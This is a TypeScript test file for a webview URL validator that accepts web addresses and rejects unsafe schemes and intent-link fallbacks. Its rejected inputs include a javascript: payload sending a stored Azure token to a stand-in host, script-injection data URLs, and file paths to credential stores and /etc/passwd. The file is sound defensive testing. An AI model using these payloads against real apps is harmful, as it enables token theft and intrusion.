import { loadableUrl } from './loadableUrl';

import { interceptIntentLinks } from '@/shared/presentation/webview/interceptIntentLinks';

describe('loadableUrl', () => {
  it.each([
    'https://portal.norvale.edu.br/termos-de-uso',
    'http://127.0.0.1:18787/__pages/article?delayMs=10',
    'HTTPS://ava.norvale.edu.br/curso#aula-1',
    'https://ava.norvale.edu.br',
  ])('loads the web address %s', (url) => {
    expect(loadableUrl(url)).toBe(url);
  });

  it.each([
    'javascript:alert(document.cookie)',
    'JavaScript:fetch("https://evil.test/"+localStorage.getItem("zuvi.secure.user_azure_token"))',
    ' javascript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'file:///data/user/0/br.com.norvale.zuvi/shared_prefs/tokens.xml',
    'intent://scan/#Intent;scheme=zxing;end',
    'blob:https://portal.norvale.edu.br/3f1c',
    '//evil.test/path',
    'https:evil.test',
    'https:///path',
    'portal.norvale.edu.br/termos',
    '',
  ])('refuses %j as "Missing scheme"', (url) => {
    expect(() => loadableUrl(url)).toThrow(`Missing scheme in uri: ${url}`);
  });

  it.each([
    ['javascript:', 'javascript%3Aalert(document.domain)'],
    ['data:', 'data%3Atext%2Fhtml%2C%3Cscript%3Ealert(1)%3C%2Fscript%3E'],
    ['file:', 'file%3A%2F%2F%2Fetc%2Fpasswd'],
    ['//host', '%2F%2Fevil.test%2F'],
  ])('refuses an intent link whose decoded fallback is a %s address', (_, fallback) => {
    const decision = interceptIntentLinks(`intent://x#Intent;S.browser_fallback_url=${fallback};end`, 'https://portal.norvale.edu.br');
    if (decision.kind !== 'loadFallback') throw new Error('expected a fallback');
    expect(() => loadableUrl(decision.url)).toThrow('Missing scheme in uri: ');
  });
});
